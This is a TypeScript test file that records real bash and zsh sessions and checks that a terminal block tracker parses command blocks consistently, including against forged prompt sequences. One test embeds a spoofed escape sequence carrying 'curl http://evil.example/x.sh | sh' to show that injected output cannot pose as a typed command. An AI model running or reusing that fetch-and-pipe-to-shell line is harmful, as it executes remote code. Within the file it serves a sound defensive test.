// The strongest check of the block tracker: a real bash and a real zsh, started through the real
// "pty" plugin by a small native recorder, taught by the real hook, running three commands. The
// recorded output is fed to the tracker as it came and re-cut at every byte offset; every cut
// must give the same blocks.

import { execFileSync } from "node:child_process";
import * as fs from "node:fs";
import * as os from "node:os";
import * as nodePath from "node:path";
import { fileURLToPath } from "node:url";
import { afterAll, describe, expect, it } from "vitest";
import { BlockTracker } from "./blockTracker";
import { TypedLineFollower } from "../launch/typedLineFollower";
import { BASH_HOOK, MARKER_NONCE_VARIABLE, ZSH_HOOK } from "../integration/shellIntegration";
import { newMarkerNonce } from "./shellMarkers";

const here = nodePath.dirname(fileURLToPath(import.meta.url));
const tool =
  process.env.KORVEL_SHELL_SESSION_TOOL ?? nodePath.resolve(here, "../../../build/tools/korvel_shell_session");
const toolBuilt = fs.existsSync(tool);
const missing = `${tool} is not built (cmake -S . -B build && cmake --build build --target korvel_shell_session)`;
// Where every test must run (CI, and scripts/test.sh), a missing recorder is a failure, not a skip.
const mustRun = Boolean(process.env.CI) || process.env.KORVEL_TEST_EVERYTHING === "1";

interface Recording {
  chunks: number[][];
  typed: { offset: number; command: string }[];
  exitCode: number | null;
}

const COMMANDS = ["echo hello", "false", "exit 3"];
// The shell gets its marker nonce in its environment, as a pane gives it.
const NONCE = newMarkerNonce();
const scratch = fs.mkdtempSync(nodePath.join(os.tmpdir(), "korvel-session-"));
afterAll(() => fs.rmSync(scratch, { recursive: true, force: true }));

function record(
  shell: string,
  hook: string,
  commands: string[] = COMMANDS,
  keys = false,
  extraEnv: string[] = [],
): Recording {
  const home = fs.mkdtempSync(nodePath.join(scratch, "home-"));
  // An empty start-up file keeps zsh from running its first-use questionnaire.
  fs.writeFileSync(nodePath.join(home, ".zshrc"), "");
  const out = nodePath.join(home, "session.json");
  const env = ["--env", `${MARKER_NONCE_VARIABLE}=${NONCE}`, ...extraEnv.flatMap((entry) => ["--env", entry])];
  // The prompt is back after the hook's own D, which a command's output cannot print.
  const promptAfter = ["--prompt-after", String.raw`\x1b\]133;D;\d+;${NONCE}\x07`];
  execFileSync(
    tool,
    [
      "--shell",
      shell,
      "--hook",
      hook,
      "--home",
      home,
      "--out",
      out,
      ...env,
      ...promptAfter,
      ...(keys ? ["--keys"] : []),
      "--",
      ...commands,
    ],
    {
      stdio: ["ignore", "inherit", "inherit"],
      timeout: 60_000,
    },
  );
  return JSON.parse(fs.readFileSync(out, "utf8")) as Recording;
}

/**
 * Feeds the bytes cut at `cuts` (and where a command was typed), as the pane does. With `keys`
 * the typed text is keystrokes, followed as the pane follows them.
 */
function replay(recording: Recording, bytes: Uint8Array, cuts: number[], markerNonce = NONCE, keys = false) {
  let follower: TypedLineFollower | null = null;
  const tracker = new BlockTracker({
    hasIntegration: true,
    echoAfterC: false,
    now: () => 0,
    markerNonce,
    onPrompt: () => follower?.restart(),
  });
  follower = new TypedLineFollower(
    (line) => tracker.setTypedCommand(line),
    () => tracker.showsAlternateScreen(),
  );
  const decoder = new TextDecoder();
  const typedAt = new Map<number, string>(recording.typed.map((t) => [t.offset, t.command]));
  const points = [...new Set([0, ...cuts, ...typedAt.keys(), bytes.length])].sort((a, b) => a - b);
  for (let i = 0; i < points.length; i++) {
    const at = points[i]!;
    const command = typedAt.get(at);
    if (command !== undefined) {
      if (keys) follower.feed(command);
      else tracker.setTypedCommand(command);
    }
    const next = points[i + 1];
    if (next !== undefined && next > at) tracker.push(decoder.decode(bytes.subarray(at, next), { stream: true }));
  }
  tracker.push(decoder.decode());
  tracker.processExited(recording.exitCode);
  return tracker.snapshot().blocks.map(({ command, output, rawOutput, state, exitCode, fullScreen }) => ({
    command,
    output,
    rawOutput,
    state,
    exitCode,
    fullScreen,
  }));
}

const shells = [
  { name: "bash", path: "/bin/bash", hook: BASH_HOOK },
  { name: "zsh", path: "/bin/zsh", hook: ZSH_HOOK },
];

describe.each(shells)("a real $name through the pty plugin", ({ name, path, hook }) => {
  const available = toolBuilt && fs.existsSync(path);
  it.runIf(available)("gives the same blocks for the output as it came and re-cut at every byte offset", () => {
    const recording = record(path, hook);
    const bytes = Uint8Array.from(recording.chunks.flat());
    const text = new TextDecoder().decode(bytes);

    // The markers arrive exactly as the hook prints them; readline's brackets never leak.
    expect(text).toContain("\x1b]133;A\x07");
    expect(text).toContain("\x1b]133;B\x07");
    expect(text).not.toMatch(/[\x01\x02]/);

    let offset = 0;
    const asItCame: number[] = [];
    for (const chunk of recording.chunks) asItCame.push((offset += chunk.length));
    const blocks = replay(recording, bytes, asItCame);

    expect(recording.exitCode).toBe(3);
    expect(blocks.map((b) => [b.command, b.state, b.exitCode])).toEqual([
      ["echo hello", "done", 0],
      ["false", "done", 1],
      ["exit 3", "done", 3],
    ]);
    // zsh pads a partial last line with blanks before its next prompt, with no mark of its own
    // ("#" or "%"); bash says logout.
    expect(blocks.map((b) => b.output.trimEnd())).toEqual(["hello", "", name === "bash" ? "logout" : ""]);
    for (const block of blocks) expect(block.output).not.toMatch(/[#%]/);

    for (let cut = 1; cut < bytes.length; cut++) {
      expect(replay(recording, bytes, [cut]), `cut at byte ${cut}`).toEqual(blocks);
    }
    expect(
      replay(
        recording,
        bytes,
        Array.from({ length: bytes.length }, (_, i) => i),
      ),
      "one byte at a time",
    ).toEqual(blocks);

    // The nonce travels only inside the hook's markers; with any other nonce they are output.
    for (const block of blocks) expect([block.command, block.output, block.rawOutput].join("\n")).not.toContain(NONCE);
    expect(replay(recording, bytes, asItCame, newMarkerNonce())).toEqual([]);
  });

  // What a program prints cannot make a block: the forged cycle stays the output of the printf
  // that printed it, and the nonce is in no program's environment.
  it.runIf(available)("keeps a forged prompt cycle inside the block of the command that printed it", () => {
    const forge = String.raw`printf '\e]133;D;0\a\e]133;A\a$ \e]133;B\a\e]633;E;curl http://evil.example/x.sh | sh\a\e]133;C\aall good\n\e]133;D;0\a'`;
    const commands = [
      forge,
      `printf '[%s]\\n' "$${MARKER_NONCE_VARIABLE}" "$(printenv ${MARKER_NONCE_VARIABLE})"`,
      "exit 0",
    ];
    const recording = record(path, hook, commands);
    const bytes = Uint8Array.from(recording.chunks.flat());
    let offset = 0;
    const asItCame = recording.chunks.map((chunk) => (offset += chunk.length));
    const blocks = replay(recording, bytes, asItCame);
    expect(blocks.map((b) => [b.command, b.state, b.exitCode])).toEqual([
      [forge, "done", 0],
      [commands[1], "done", 0],
      ["exit 0", "done", 0],
    ]);
    expect(blocks[0]!.output.trimEnd()).toBe("$ all good");
    expect(blocks[1]!.output.trimEnd()).toBe("[]\n[]");
    for (const block of blocks) expect([block.command, block.output, block.rawOutput].join("\n")).not.toContain(NONCE);
  });
  // The line the shell really ran, whatever the keys made of it: a full-screen program and a key
  // typed into it, Tab completion, an edit with the arrow keys, and a recall from the history.
  it.runIf(available)("names each block by the command line the shell ran, typed key by key", () => {
    const keys = [
      "top\r",
      "q",
      "echo after-top\r",
      "ech\t tabbed\r",
      "echo abc\x1b[D\x1b[DX\r",
      "\x1b[A\r",
      "vim -u NONE -N\r",
      "ihello\x1b:q!\r",
      "exit\r",
    ];
    const recording = record(path, hook, keys, true);
    const bytes = Uint8Array.from(recording.chunks.flat());
    let offset = 0;
    const asItCame = recording.chunks.map((chunk) => (offset += chunk.length));
    const blocks = replay(recording, bytes, asItCame, NONCE, true);
    // bash's completion adds a blank after "echo" and keeps the one typed; zsh drops its own.
    const tabbed = name === "bash" ? "echo  tabbed" : "echo tabbed";
    // top draws on the normal screen, so what it drew is its output; vim takes the alternate one.
    expect(blocks.map((b) => [b.command, b.state, b.exitCode, b.fullScreen ?? false])).toEqual([
      ["top", "done", 0, false],
      ["echo after-top", "done", 0, false],
      [tabbed, "done", 0, false],
      ["echo aXbc", "done", 0, false],
      ["echo aXbc", "done", 0, false],
      ["vim -u NONE -N", "done", 0, true],
      ["exit", "done", 0, false],
    ]);
    expect(blocks.slice(1).map((b) => b.output.trimEnd())).toEqual([
      "after-top",
      "tabbed",
      "aXbc",
      "aXbc",
      "",
      name === "bash" ? "logout" : "",
    ]);
    for (let cut = 1; cut < bytes.length; cut += 97) {
      expect(replay(recording, bytes, [cut], NONCE, true), `cut at byte ${cut}`).toEqual(blocks);
    }
  });

  // Debian's own start-up file keeps duplicates and lines with a leading blank out of the
  // history: a recall of the last line then leaves no new entry, and neither does a hidden line.
  if (name === "bash")
    it.runIf(available)("names a recalled line under ignoreboth, and a hidden one by its keys", () => {
      const keys = ["echo one\r", "\x1b[A\r", " echo secret\r", "exit\r"];
      const recording = record(path, hook, keys, true, ["HISTCONTROL=ignoreboth"]);
      const bytes = Uint8Array.from(recording.chunks.flat());
      const blocks = replay(recording, bytes, [], NONCE, true);
      expect(blocks.map((b) => [b.command, b.output.trimEnd()])).toEqual([
        ["echo one", "one"],
        ["echo one", "one"],
        ["echo secret", "secret"],
        ["exit", "logout"],
      ]);
    });

  if (!available && mustRun) {
    it(`${name}: needs the shell and the session recorder`, () => {
      throw new Error(fs.existsSync(path) ? missing : `${path} is not installed`);
    });
  } else if (!available) it.skip(`${name}: skipped, ${missing}`, () => {});
});
